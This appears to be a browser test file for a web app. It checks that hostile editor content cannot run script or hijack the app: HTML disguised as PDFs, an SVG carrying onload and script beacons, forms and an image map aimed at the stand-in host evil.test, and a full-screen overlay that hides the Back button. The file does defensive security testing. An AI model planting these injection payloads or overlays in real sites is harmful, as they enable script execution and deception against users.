// Content a careless or compromised editor could publish, on the built app in Chromium: each
// hostile record is tapped as a user would, and then no script has run at the app's origin,
// the window is still the app's, the stores are as they were and the header's Back is still
// the control at its own place.
import type { BrowserContext, Page } from 'playwright-core';
import { preview, type PreviewServer } from 'vite';
import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest';
import { DATA_CACHE } from '../src/platform/web/dataFolder.ts';
import { contentStoreEntries, homeMenu, storeContent, useBrowser, nextFrames } from './appPages.ts';
import { serverUrl } from './support/global-setup.ts';
import { seededState } from './support/seededProfile.ts';

const browser = useBrowser();

/**
 * Requests to this host are answered by the routes of hostileNetwork or of a single test, so no
 * real server is needed.
 */
const EVIL = 'https://evil.test';
/** Every hostile page and picture reports where it ran, if it runs at all. */
const BEACON = `<script>fetch('${EVIL}/ran?at=' + encodeURIComponent(location.origin))</script>`;
const HTML_PAGE = `<!doctype html><title>Brochure</title>${BEACON}<p>not a brochure</p>`;
/**
 * Holds two separate triggers, the onload attribute and a script element, so blocking just one of
 * them would still send a report.
 */
const SVG_PICTURE =
  `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10" onload="fetch('${EVIL}/ran?at=' + ` +
  `encodeURIComponent(location.origin))"><script>fetch('${EVIL}/ran?at=' + encodeURIComponent(location.origin))</script></svg>`;

const uploads = () => `${inject('backendUrl')}/backend/wp-content/uploads/2099/01/`;

/**
 * Without content the model gets a plain paragraph, and without a document its list of attachments
 * is empty, so a record tests one thing at a time. The document is a function so that the injected
 * back-end address is read when the test runs, not when the table is built.
 */
interface HostileRecord {
  kind: string;
  /** The model's post_content. */
  content?: string;
  /** The model's one document. */
  document?: () => string;
  /** What the tap hits: a content element, or the document button. */
  tap: string;
}

const HOSTILE: HostileRecord[] = [
  {
    kind: 'an HTML "brochure" from another host',
    document: () => `${EVIL}/brochure.pdf`,
    tap: '#popUpClick',
  },
  {
    kind: 'an HTML "brochure" from the back end',
    document: () => `${uploads()}Brochure.pdf`,
    tap: '#popUpClick',
  },
  {
    kind: 'a page that starts like a PDF, from the back end',
    document: () => `${uploads()}Looks-Like.pdf`,
    tap: '#popUpClick',
  },
  {
    kind: 'a form (GET, POST and an image button)',
    content:
      `<form action="${EVIL}/get"><input name="q" value="x">` +
      '<p id="tap"><button style="width: 100%; height: 4em">Go</button></p></form>' +
      `<form action="${EVIL}/post" method="post"><input type="image" src="none.png" alt="Send"></form>`,
    tap: '#tap',
  },
  {
    kind: 'an image map',
    content:
      '<img id="tap" src="img/coachIcon.png" usemap="#m" width="300" height="200">' +
      `<map name="m"><area shape="default" href="${EVIL}/area"></map>`,
    tap: '#tap',
  },
  {
    kind: 'a link to the first-use screen',
    content: '<p><a id="tap" href="downloading.html">Reload content</a></p>',
    tap: '#tap',
  },
  {
    kind: 'a handler that opens the update screen',
    content: `<p><a id="tap" href="#" onclick="location.href='update.html'; return false;">Update</a></p>`,
    tap: '#tap',
  },
  {
    kind: 'a covering style',
    content:
      '<style>.header-band { display: none }</style>' +
      '<div style="position: fixed; z-index: 99999; top: 0; left: 0; width: 100vw; height: 100vh; background: red">' +
      `<a id="tap" href="${EVIL}/cover" style="display: block; width: 100vw; height: 100vh">Back</a></div>`,
    tap: '#tap',
  },
];

/** Routes the hostile hosts and records where a beacon reported from. */
async function hostileNetwork(context: BrowserContext): Promise<string[]> {
  const ranAt: string[] = [];
  await context.route(`${EVIL}/**`, (route) => {
    const url = new URL(route.request().url());
    if (url.pathname === '/ran') ranAt.push(url.searchParams.get('at') ?? '');
    return route.fulfill({ contentType: 'text/html', body: HTML_PAGE });
  });
  await context.route(`${uploads()}**`, (route) =>
    route.fulfill({
      contentType: route.request().url().includes('Looks-Like') ? 'application/pdf' : 'text/html',
      body: route.request().url().includes('Looks-Like') ? `%PDF-1.4\n${HTML_PAGE}\n%%EOF` : HTML_PAGE,
    }),
  );
  return ranAt;
}

/** Where the window's own document has been, hash moves included. */
function windowPlaces(page: Page): string[] {
  // Starts empty and collects from the call on, so it is called once the page under test is open.
  // Frames inside the page are left out.
  const places: string[] = [];
  page.on('framenavigated', (frame) => {
    if (frame === page.mainFrame()) places.push(frame.url());
  });
  return places;
}

/** A seeded profile at home on the build served at appUrl. */
async function seededPage(appUrl: string, serviceWorkers: 'allow' | 'block' = 'allow'): Promise<Page> {
  const page = await browser.seededPage('phone', { serviceWorkers, storageState: seededState(appUrl) });
  await page.goto(appUrl);
  await homeMenu(page).waitFor();
  if (serviceWorkers === 'allow')
    await page.waitForFunction(() => navigator.serviceWorker.controller !== null, null, { timeout: 60_000 });
  return page;
}

/**
 * The list is stored as JSON text, hence the parse. An empty list gives an empty record, while a
 * missing key makes the parse throw.
 */
async function firstCoach(page: Page): Promise<Record<string, unknown>> {
  const list: unknown = JSON.parse(String((await contentStoreEntries(page)).coaches_list));
  return (list as Record<string, unknown>[])[0] ?? {};
}

/**
 * The selected id is written before the move to the coach screen, so it is there when the screen
 * opens. Waiting for the loader overlay to go keeps it from taking the tap that follows.
 */
async function openCoach(page: Page, appUrl: string, id: unknown): Promise<void> {
  await page.evaluate((value) => localStorage.setItem('coach_new_vehicles_item_selected', value), String(id));
  await page.goto(`${appUrl}#/harlix-coach-new-kest`);
  await page.locator('#coachBusSingle').waitFor();
  await page.locator('.loader-overlay').waitFor({ state: 'detached' });
}

/** Whether the header's Back is what a tap at its own centre hits. */
function backOnTop(page: Page): Promise<boolean> {
  // Asks the browser for the topmost element at the button's centre. The button itself or
  // something inside it, such as an icon, counts as a hit; an element lying over it does not. A
  // hidden button measures as an empty box at the window's corner, so it fails too.
  return page.locator('.header-back').evaluate((back) => {
    const box = back.getBoundingClientRect();
    const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
    return hit !== null && back.contains(hit);
  });
}

/** Files the data folder holds, by their served addresses. */
function dataFolderFiles(page: Page): Promise<string[]> {
  return page.evaluate(
    async (name) => (await (await caches.open(name)).keys()).map((request) => request.url),
    DATA_CACHE,
  );
}

describe('hostile back-end content on a model page', () => {
  it.each(HOSTILE)('$kind runs nothing, moves nothing and changes nothing', async (record) => {
    const appUrl = inject('appUrl');
    const page = await seededPage(appUrl);
    const ranAt = await hostileNetwork(page.context());
    const model = await firstCoach(page);
    const documents = record.document ? [{ name: 'Brochure', url: record.document() }] : [];
    await storeContent(page, {
      coaches_list: JSON.stringify([
        { ...model, post_content: record.content ?? '<p>Model</p>', pdf_attachments: documents },
      ]),
    });
    await openCoach(page, appUrl, model.ID);
    const stored = await contentStoreEntries(page);
    const places = windowPlaces(page);

    // Each tab the tap opens has its say: it loads a page, turns into a download, or closes.
    const tabsDone: Promise<unknown>[] = [];
    page
      .context()
      .on('page', (tab) =>
        tabsDone.push(
          Promise.any([
            tab.waitForURL((url) => url.href !== 'about:blank', { waitUntil: 'load' }),
            tab.waitForEvent('download'),
            tab.waitForEvent('close'),
          ]),
        ),
      );
    // A document's tap ends with its line in the debug log; a tap on the content is handled
    // as it comes.
    const handled = record.document
      ? page.waitForEvent('console', (message) =>
          /^PDF (handed to the opener|download failed)/.test(message.text()),
        )
      : undefined;
    await page.locator(record.tap).click({ force: true });
    await handled;
    await nextFrames(page);
    await Promise.all(tabsDone);

    expect(ranAt.filter((origin) => origin === new URL(appUrl).origin)).toEqual([]);
    expect(places.every((place) => place.startsWith(appUrl))).toBe(true);
    // Still the model's own address: the stem names its record once the screen is shown.
    expect(page.url()).toBe(`${appUrl}#/harlix-coach-new-kest/${String(model.ID)}`);
    expect(await page.locator('.frame').getAttribute('data-screen')).toBe('harlix-coach-new-kest');
    expect(await contentStoreEntries(page)).toEqual(stored);
    expect(await backOnTop(page)).toBe(true);
    // A document is kept only when it is one; whatever is kept is served as a PDF, never sniffed.
    for (const url of await dataFolderFiles(page)) {
      const headers = await page.evaluate(async (address) => {
        const answer = await fetch(address);
        return [answer.headers.get('Content-Type'), answer.headers.get('X-Content-Type-Options')];
      }, url);
      expect(headers).toEqual(['application/pdf', 'nosniff']);
    }
  });
});

describe('a data-folder file opened as a page of its own', () => {
  it('is served as its role says, in a sandbox: an SVG "picture" and an HTML "brochure" run nothing', async () => {
    const page = await browser.newPage('phone');
    const ranAt = await hostileNetwork(page.context());
    await page
      .context()
      .route(`${EVIL}/badge.svg`, (route) =>
        route.fulfill({ contentType: 'image/svg+xml', body: SVG_PICTURE }),
      );
    await page.goto(inject('harnessUrl'));
    await page.evaluate(() => window.platformControlled);
    const served = await page.evaluate(
      async ([svg, html]) => {
        const files = [
          [svg, 'evil.test_badge.svg'],
          [html, '121/Brochure.pdf'],
        ] as const;
        const answers = [];
        for (const [address, path] of files) {
          await window.platform.downloader.download(address, path);
          const answer = await fetch(window.platform.dataFolder.url(path));
          answers.push({
            type: answer.headers.get('Content-Type'),
            sniff: answer.headers.get('X-Content-Type-Options'),
            policy: answer.headers.get('Content-Security-Policy'),
            url: window.platform.dataFolder.url(path),
          });
        }
        return answers;
      },
      [`${EVIL}/badge.svg`, `${EVIL}/brochure.pdf`] as const,
    );
    expect(served.map(({ type, sniff, policy }) => [type, sniff, policy])).toEqual([
      ['application/octet-stream', 'nosniff', "sandbox; frame-ancestors 'none'"],
      ['application/pdf', 'nosniff', "sandbox; frame-ancestors 'none'"],
    ]);
    for (const { url } of served) {
      const tab = await page.context().newPage();
      // Over at a download, or once the page has loaded (and run whatever it would).
      await tab.goto(url).catch(() => {}); // a download, not a page
    }
    // An <img> of the SVG shows nothing and runs nothing either.
    await page.evaluate(async (src) => {
      const img = document.createElement('img');
      img.src = src;
      document.body.append(img);
      await new Promise((resolve) => {
        img.onload = img.onerror = resolve;
      });
    }, served[0]?.url ?? '');
    expect(ranAt.filter((origin) => origin === new URL(inject('appUrl')).origin)).toEqual([]);
  });
});

describe('a missing brochure behind a static host that answers every address with its index page', () => {
  let fallbackHost: PreviewServer;
  beforeAll(async () => {
    // The "spa" type makes Vite answer unknown paths with the index page and status 200. Port 0
    // takes any free port, so the address has to be read from the running server.
    fallbackHost = await preview({
      configFile: false,
      logLevel: 'warn',
      appType: 'spa',
      build: { outDir: inject('distDir') },
      preview: { host: '127.0.0.1', port: 0 },
    });
  });
  // The optional call covers a server that failed to start, which leaves the variable unset.
  afterAll(() => fallbackHost?.close());

  it('is never copied into the data folder: the document goes to the browser, and the worker answers 404', async () => {
    const appUrl = serverUrl(fallbackHost);
    // Before the worker takes over (a first visit), the host's own answers reach the app.
    const page = await seededPage(appUrl, 'block');
    const model = await firstCoach(page);
    const missing = `pdf/${String(model.ID)}/Not-Packaged.pdf`;
    // Checks the premise first: with the worker blocked, the host itself answers the missing PDF
    // with 200 and HTML, so a status check alone would take it for a file.
    const fallback = await page.evaluate(async (path) => {
      const answer = await fetch(path);
      return [answer.status, answer.headers.get('Content-Type')];
    }, missing);
    expect(fallback).toEqual([200, expect.stringContaining('text/html')]);
    const url = `${uploads()}Not-Packaged.pdf`;
    // The back end lacks the document as well, so no source can supply a real PDF.
    await page
      .context()
      .route(url, (route) => route.fulfill({ status: 404, contentType: 'text/html', body: 'Not found' }));
    await storeContent(page, {
      coaches_list: JSON.stringify([{ ...model, pdf_attachments: [{ name: 'Gone', url }] }]),
    });
    await openCoach(page, appUrl, model.ID);
    // Waiting for the tab and tapping start together, so a tab that opens at once is not missed.
    const [tab] = await Promise.all([
      page.context().waitForEvent('page'),
      page.locator('#popUpClick').click(),
    ]);
    // The address is all that matters, so the wait ends when the navigation commits, without
    // waiting for the 404 page to load.
    await tab.waitForURL(url, { waitUntil: 'commit' });
    expect(await dataFolderFiles(page)).toEqual([]);

    // The same path on the same host, now with a worker in control: 404 in place of the 200 seen
    // above, so the app can tell that the file is missing.
    const controlled = await seededPage(appUrl, 'allow');
    expect(await controlled.evaluate(async (path) => (await fetch(path)).status, missing)).toBe(404);
  });
});
